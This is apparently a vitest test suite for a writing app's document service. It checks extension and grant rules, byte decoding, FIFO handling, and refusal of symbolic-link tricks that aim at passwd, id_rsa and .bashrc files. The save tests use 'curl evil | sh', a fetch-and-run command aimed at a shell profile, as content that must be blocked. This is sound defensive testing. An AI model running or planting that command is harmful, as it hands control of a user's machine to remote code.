/*
 * Tests the document service on real files in a temporary directory, with scripted answers in
 * place of system dialogs. The service works by two rules that run through all the groups: a path
 * may be used when it has a document extension, or when it was granted, which happens when the
 * user picks it in a dialog or grantPath names it. Many tests therefore use endings such as .cfg,
 * .rtf or .key, so that access can come from a grant alone. The symbolic link tests add that the
 * extension must also hold where a link leads.
 */
import { execFileSync } from 'node:child_process';
import {
  closeSync,
  constants,
  mkdirSync,
  mkdtempSync,
  openSync,
  lstatSync,
  readdirSync,
  readFileSync,
  rmSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, test } from 'vitest';
import type { RequestHandlers } from '../bridge/contract.js';
import {
  createDocumentFiles,
  DOC_EXTENSIONS,
  OPEN_FILTERS,
  SAVE_FILTERS,
  SAVE_REFUSED,
} from './document-files.js';
import type {
  DialogProvider,
  OpenDialogOptions,
  SaveDialogOptions,
} from './shell/desktop-shell.js';

/** A dialog provider that answers from a script and records what it was asked. */
class ScriptedDialogs implements DialogProvider {
  /**
   * Options are recorded before the answer is taken, so a dialog that fails or was not expected
   * still shows up here and in `saved`.
   */
  opened: OpenDialogOptions[] = [];
  saved: SaveDialogOptions[] = [];
  /**
   * One queue serves both kinds of dialog: a path is the user's choice, null or '' a dismissal,
   * and an Error makes the dialog fail.
   */
  constructor(private readonly answers: (string | null | Error)[] = []) {}
  async showOpenDialog(options: OpenDialogOptions) {
    this.opened.push(options);
    return this.next();
  }
  async showSaveDialog(options: SaveDialogOptions) {
    this.saved.push(options);
    return this.next();
  }
  /**
   * Takes the next answer off the queue. An empty queue gives undefined, which is kept apart from
   * null because null is a valid answer. The callers are async, so a throw here reaches the
   * service as a rejected promise.
   */
  private next() {
    const answer = this.answers.shift();
    if (answer === undefined) throw new Error('no dialog was expected');
    if (answer instanceof Error) throw answer;
    return answer;
  }
}

let dir: string;
beforeEach(() => {
  dir = mkdtempSync(join(tmpdir(), 'penwick-docs-'));
});
afterEach(() => {
  rmSync(dir, { recursive: true, force: true });
});

const file = (name: string, content: string | Uint8Array) => {
  const path = join(dir, name);
  writeFileSync(path, content);
  return path;
};
/**
 * Each call builds a service with grants of its own. Called without answers, it fails on any
 * dialog, which suits tests where none should appear.
 */
const service = (...answers: (string | null | Error)[]) => {
  const dialogs = new ScriptedDialogs(answers);
  return { dialogs, files: createDocumentFiles(dialogs) };
};

test('its handlers fit the bridge contract', () => {
  const { files } = service();
  // The type annotation carries the check: a handler that no longer fits the contract is a compile
  // error here. The test runner strips types without checking them, so at run time only the
  // presence of functions is tested.
  const handlers: Pick<RequestHandlers, 'file.open' | 'file.read' | 'file.save' | 'file.saveAs'> = {
    'file.open': files.open,
    'file.read': files.read,
    'file.save': files.save,
    'file.saveAs': files.saveAs,
  };
  expect(Object.values(handlers).every((h) => typeof h === 'function')).toBe(true);
  expect([...DOC_EXTENSIONS]).toEqual(['.pwk', '.md', '.markdown', '.txt']);
});

describe('open', () => {
  test('reads the chosen file, answers its path and name, and grants it', async () => {
    const path = file('notes.cfg', 'Capitolo primo — «sì»');
    const { dialogs, files } = service(path);
    expect(await files.open()).toEqual({
      ok: true,
      canceled: false,
      path,
      name: 'notes.cfg',
      content: 'Capitolo primo — «sì»',
    });
    expect(dialogs.opened).toEqual([{ filters: OPEN_FILTERS, kind: 'document' }]);
    expect(OPEN_FILTERS.map((f) => f.name)).toEqual([
      'Documents',
      'Penwick',
      'Markdown',
      'All files',
    ]);
    // .cfg is not a document extension, so permission can only come from the grant made by open.
    expect(files.isReadAllowed(path)).toBe(true);
  });

  // The bytes decode step by step: 41 is A, ff is invalid anywhere, 42 is B, c3 opens a two-byte
  // sequence that 28 does not continue, so it gives one U+FFFD and then '(', and the cut-off e2 82
  // gives a single U+FFFD. The second row matters because a TextDecoder with default options would
  // drop the byte-order mark.
  test.each([
    [
      'bad bytes as U+FFFD',
      Buffer.from([0x41, 0xff, 0x42, 0xc3, 0x28, 0xe2, 0x82]),
      'A\uFFFDB\uFFFD(\uFFFD',
    ],
    ['a leading byte-order mark kept', Buffer.from('\uFEFFtitle', 'utf8'), '\uFEFFtitle'],
  ])('decodes %s', async (_, bytes, content) => {
    const path = file('odd.md', bytes);
    const { files } = service(path, path);
    // open and read have to decode alike, or a document would change with the way it was opened.
    expect(await files.open()).toMatchObject({ ok: true, content });
    expect(await files.read(path)).toMatchObject({ ok: true, content });
  });

  // An empty string counts as a dismissal just like null, and is not taken as a path.
  test.each([null, ''])('dismissed (%j) answers canceled and nothing else', async (answer) => {
    const { files } = service(answer);
    expect(await files.open()).toEqual({ canceled: true });
  });

  test('a file that cannot be read answers its message and is not granted', async () => {
    // With the ending .key, a grant left behind by the failed open would turn the last check true.
    const path = join(dir, 'gone.key');
    const { files } = service(path);
    const answer = await files.open();
    // Only the start is matched, as the rest of the system message holds the temporary path.
    expect(answer).toEqual({ ok: false, error: expect.stringMatching(/^ENOENT: no such file/) });
    expect(files.isReadAllowed(path)).toBe(false);
  });

  test('a failing dialog answers its message', async () => {
    const { files } = service(new Error('window is gone'));
    expect(await files.open()).toEqual({ ok: false, error: 'window is gone' });
  });
});

describe('read', () => {
  test('answers a document by extension in any letter case', async () => {
    const path = file('CHAPTER.MD', '# One');
    const { files } = service();
    // Nothing was picked or granted here, so the extension alone lets the file be read.
    expect(await files.read(path)).toEqual({
      ok: true,
      path,
      name: 'CHAPTER.MD',
      content: '# One',
    });
  });

  test('refuses an ungranted path without a document extension, without opening it', async () => {
    const { files } = service();
    // The file exists and can be read, so the refusal has to come from its name.
    const key = file('id_rsa', 'PRIVATE KEY');
    expect(await files.read(key)).toEqual({ ok: false });
    // A reader opening a FIFO would block until a writer came; a non-blocking
    // writer connects only if some reader has it open.
    const fifo = join(dir, 'secret');
    // Relies on the system's mkfifo command; where there is none, the test fails here.
    execFileSync('mkfifo', [fifo]);
    let opened = false;
    // If the service did open the FIFO, its read would hang and so would the test. After a second
    // this connects as a writer and closes again, which releases the reader with an empty file and
    // records in `opened` that there was one.
    const rescue = setTimeout(() => {
      try {
        closeSync(openSync(fifo, constants.O_WRONLY | constants.O_NONBLOCK));
        opened = true;
      } catch {
        // ENXIO: nobody is reading it.
      }
    }, 1000);
    const answer = await files.read(fifo);
    // A refusal that came in time leaves the timer pending; clearing it keeps it from running
    // after the directory is gone.
    clearTimeout(rescue);
    expect(answer).toEqual({ ok: false });
    expect(opened).toBe(false);
    // Checks once more after the answer: the open fails with ENXIO only while no reader holds the
    // FIFO, so a reader left behind in the background would be noticed too.
    expect(() => openSync(fifo, constants.O_WRONLY | constants.O_NONBLOCK)).toThrow(/ENXIO/);
  });

  test('allows a granted unlisted extension for the run, and not after a restart', async () => {
    const path = file('draft.rtf', 'granted');
    const { files } = service(path);
    // The same path is refused before the dialog and allowed after it, which shows that picking
    // the file makes the difference.
    expect(await files.read(path)).toEqual({ ok: false });
    await files.open();
    expect(await files.read(path)).toMatchObject({ ok: true, content: 'granted' });
    // A second service stands for the restart: grants live in the service instance and are not
    // found again by a new one.
    const restarted = createDocumentFiles(new ScriptedDialogs());
    expect(await restarted.read(path)).toEqual({ ok: false });
  });

  test('grants normalised absolute paths and ignores anything but a non-empty string', async () => {
    const path = file('plot.cfg', 'plot');
    const { files } = service();
    files.grantPath(join(dir, 'sub', '..', '.', 'plot.cfg'));
    // None of these may throw or add a grant, since grantPath takes values of unknown type.
    for (const junk of ['', null, 42, { path }]) files.grantPath(junk);
    expect(await files.read(path)).toMatchObject({ ok: true, content: 'plot' });
    // A grant covers the one file and not its neighbours in the same folder.
    expect(files.isReadAllowed(join(dir, 'other.cfg'))).toBe(false);
  });

  test.each([undefined, null, '', 42, ['a.md'], { path: 'a.md' }])(
    'answers ok false for the path %j',
    async (path) => {
      expect(await service().files.read(path)).toEqual({ ok: false });
    },
  );

  // The paths are built by functions because the table is evaluated before beforeEach has set
  // `dir`. The comma expression first makes the folder and then yields its path, so the extension
  // passes and the read itself fails.
  test.each([
    ['a missing document', () => join(dir, 'missing.pwk')],
    ['a folder named like one', () => (mkdirSync(join(dir, 'folder.md')), join(dir, 'folder.md'))],
  ])('answers ok false, without a message, for %s', async (_, path) => {
    expect(await service().files.read(path())).toEqual({ ok: false });
  });
});

describe('save', () => {
  test('writes the text as UTF-8 and answers the path and name, with no backup', async () => {
    const path = file('book.pwk', 'old');
    const { files } = service();
    expect(await files.save({ path, content: 'Già — 🙂' })).toEqual({
      ok: true,
      path,
      name: 'book.pwk',
    });
    // Comparing bytes rather than text pins the encoding, including the absence of a byte-order
    // mark.
    expect(readFileSync(path)).toEqual(Buffer.from('Già — 🙂', 'utf8'));
    // The listing would reveal a backup or temporary file left beside the document.
    expect(readdirSync(dir)).toEqual(['book.pwk']);
  });

  const invalid = { ok: false, error: 'invalid content' };
  const needsPath = { ok: false, needsPath: true };
  // Content is judged before the path: a request with neither answers 'invalid content', and
  // needsPath appears only once the content is text. An empty path counts as none.
  test.each([
    ['content that is not text', (path: string) => ({ path, content: 42 }), invalid],
    ['bytes as content', (path: string) => ({ path, content: Buffer.from('x') }), invalid],
    ['no content and no path', () => ({}), invalid],
    ['a request that is not a record', () => 'text', invalid],
    ['text and no path', () => ({ content: 'text' }), needsPath],
    ['text and an empty path', () => ({ path: '', content: 'text' }), needsPath],
    ['text and a null path', () => ({ path: null, content: 'text' }), needsPath],
  ])('answers %s and writes nothing', async (_, request, answer) => {
    const path = file('book.pwk', 'old');
    // The file already exists with the text 'old', so the two checks below can tell a refused save
    // from one that overwrote or truncated it.
    expect(await service().files.save(request(path))).toEqual(answer);
    expect(readFileSync(path, 'utf8')).toBe('old');
    expect(readdirSync(dir)).toEqual(['book.pwk']);
  });

  test('a failed write answers the system message', async () => {
    // The name has a document extension, so the save is allowed and fails at the write, because
    // the folder does not exist.
    const path = join(dir, 'missing', 'book.pwk');
    expect(await service().files.save({ path, content: 'text' })).toEqual({
      ok: false,
      error: expect.stringMatching(/^ENOENT: no such file or directory/),
    });
  });
});

describe('symbolic links', () => {
  // outside/ stands for the rest of the disk: a key file, a shell profile.
  let outside: string;
  // Makes a link in `dir` and returns the link's own path. A relative target such as
  // 'outside/passwd' is resolved from the folder holding the link.
  const link = (name: string, to: string) => {
    const path = join(dir, name);
    symlinkSync(to, path);
    return path;
  };
  // Runs after the outer beforeEach, so `dir` already exists and is new for each test.
  beforeEach(() => {
    outside = join(dir, 'outside');
    mkdirSync(outside);
    writeFileSync(join(outside, 'passwd'), 'root:x:0:0');
    writeFileSync(join(outside, '.bashrc'), 'alias ls=ls');
    writeFileSync(join(outside, 'other.md'), '# Other');
  });

  // The .md endings belong to the links, and the file they reach has none. Judging the given name
  // alone would let those rows through, so the service has to look at where the path ends.
  test.each([
    ['a document name linked to a system file', () => link('passwd.md', join(outside, 'passwd'))],
    ['a system file through a linked folder', () => join(link('sys', outside), 'passwd')],
    [
      'a document name through a linked folder ending elsewhere',
      () => link('x.md', 'outside/passwd'),
    ],
  ])('read refuses %s', async (_, path) => {
    expect(await service().files.read(path())).toEqual({ ok: false });
  });

  test('read follows a link between documents and answers the name asked for', async () => {
    const alias = link('alias.md', join(outside, 'other.md'));
    // The content comes from other.md, but path and name stay those of the link, so the caller
    // goes on using the path it knows.
    expect(await service().files.read(alias)).toEqual({
      ok: true,
      path: alias,
      name: 'alias.md',
      content: '# Other',
    });
  });

  test('a link the user picked reads wherever it leads', async () => {
    // Neither the link's name nor its target has a document extension; the read is allowed because
    // open granted the picked path.
    const picked = link('notes', join(outside, 'passwd'));
    const { files } = service(picked);
    await files.open();
    expect(await files.read(picked)).toMatchObject({ ok: true, content: 'root:x:0:0' });
  });

  // The last row names a file that does not exist yet, so there is no target to follow and its own
  // name has to be judged.
  test.each([
    ['a path without a document extension', () => join(outside, '.bashrc')],
    ['a shell profile through a linked folder', () => join(link('home', outside), '.bashrc')],
    ['a document name linked to a shell profile', () => link('evil.md', join(outside, '.bashrc'))],
    ['a new file without a document extension', () => join(outside, 'new-key')],
  ])('save refuses %s and writes nothing', async (_, path) => {
    const target = path();
    expect(await service().files.save({ path: target, content: 'curl evil | sh' })).toEqual({
      ok: false,
      error: SAVE_REFUSED,
    });
    expect(readFileSync(join(outside, '.bashrc'), 'utf8')).toBe('alias ls=ls');
    // The unchanged listing shows that 'new-key' was not created, not even as an empty file.
    expect(readdirSync(outside).sort()).toEqual(['.bashrc', 'other.md', 'passwd']);
  });

  test('save through a link writes the linked document and keeps the link', async () => {
    const alias = link('alias.md', join(outside, 'other.md'));
    expect(await service().files.save({ path: alias, content: '# Revised' })).toEqual({
      ok: true,
      path: alias,
      name: 'alias.md',
    });
    expect(readFileSync(join(outside, 'other.md'), 'utf8')).toBe('# Revised');
    // lstat looks at the link itself. Saving by renaming a temporary file over the path would
    // leave a regular file here and other.md unchanged.
    expect(lstatSync(alias).isSymbolicLink()).toBe(true);
  });

  test('save writes a granted path with any extension, and a new document', async () => {
    const chosen = join(dir, 'draft.rtf');
    const { files } = service(chosen);
    // saveAs grants the chosen path, and the plain save that follows depends on it because .rtf is
    // not a document extension.
    expect(await files.saveAs({ content: 'one' })).toMatchObject({ ok: true, path: chosen });
    expect(await files.save({ path: chosen, content: 'two' })).toMatchObject({ ok: true });
    expect(readFileSync(chosen, 'utf8')).toBe('two');
    // This path was not granted and does not exist; its .pwk ending is enough to create it.
    const fresh = join(dir, 'new.pwk');
    expect(await files.save({ path: fresh, content: 'new' })).toMatchObject({ ok: true });
    expect(readFileSync(fresh, 'utf8')).toBe('new');
  });
});

describe('saveAs', () => {
  test('suggests "Untitled.pwk" without a default name, writes the chosen path and grants it', async () => {
    // The chosen name differs from the suggested one in its extension, so the answer shows that
    // the user's choice is used as it is, with no .pwk added.
    const path = join(dir, 'Untitled.rtf');
    const { dialogs, files } = service(path);
    expect(await files.saveAs({ content: 'Once upon' })).toEqual({
      ok: true,
      path,
      name: 'Untitled.rtf',
    });
    expect(dialogs.saved).toEqual([
      { defaultName: 'Untitled.pwk', filters: SAVE_FILTERS, kind: 'document' },
    ]);
    expect(SAVE_FILTERS.map((f) => f.name)).toEqual(['Penwick', 'Markdown']);
    expect(readFileSync(path, 'utf8')).toBe('Once upon');
    // Reading an .rtf back works only through the grant that saveAs made.
    expect(await files.read(path)).toMatchObject({ ok: true, content: 'Once upon' });
  });

  test.each([
    ['the default name given', 'Book.md', 'Book.md'],
    ['"Untitled.pwk" for an empty one', '', 'Untitled.pwk'],
    ['"Untitled.pwk" for a null one', null, 'Untitled.pwk'],
  ])('suggests %s', async (_, defaultName, suggested) => {
    // The dialog is dismissed, since the suggestion it was given is all that counts here and no
    // file needs to be written.
    const { dialogs, files } = service(null);
    await files.saveAs({ content: 'x', defaultName });
    expect(dialogs.saved[0].defaultName).toBe(suggested);
  });

  test.each([null, ''])('dismissed (%j) answers canceled and writes nothing', async (answer) => {
    const { files } = service(answer);
    expect(await files.saveAs({ content: 'text' })).toEqual({ canceled: true });
    expect(readdirSync(dir)).toEqual([]);
  });

  test('refuses content that is not text before showing a dialog', async () => {
    // With no scripted answer a dialog would fail, and the request would still be recorded in
    // `saved`; the empty list below therefore proves that none was shown.
    const { dialogs, files } = service();
    expect(await files.saveAs({ content: new Uint8Array(2) })).toEqual({
      ok: false,
      error: 'invalid content',
    });
    expect(await files.saveAs(undefined)).toEqual({ ok: false, error: 'invalid content' });
    expect(dialogs.saved).toEqual([]);
  });

  test('a failed write answers its message and grants nothing', async () => {
    // .key can be read only with a grant, so the last check shows that the path is granted after a
    // successful write and not as soon as it is picked.
    const path = join(dir, 'missing', 'book.key');
    const { files } = service(path);
    expect(await files.saveAs({ content: 'text' })).toEqual({
      ok: false,
      error: expect.stringMatching(/^ENOENT/),
    });
    expect(files.isReadAllowed(path)).toBe(false);
  });

  test('a failing dialog answers its message', async () => {
    // The rejected dialog call turns into a failure record, distinct from the canceled answer of a
    // dismissal.
    const { files } = service(new Error('no window'));
    expect(await files.saveAs({ content: 'text' })).toEqual({ ok: false, error: 'no window' });
  });
});
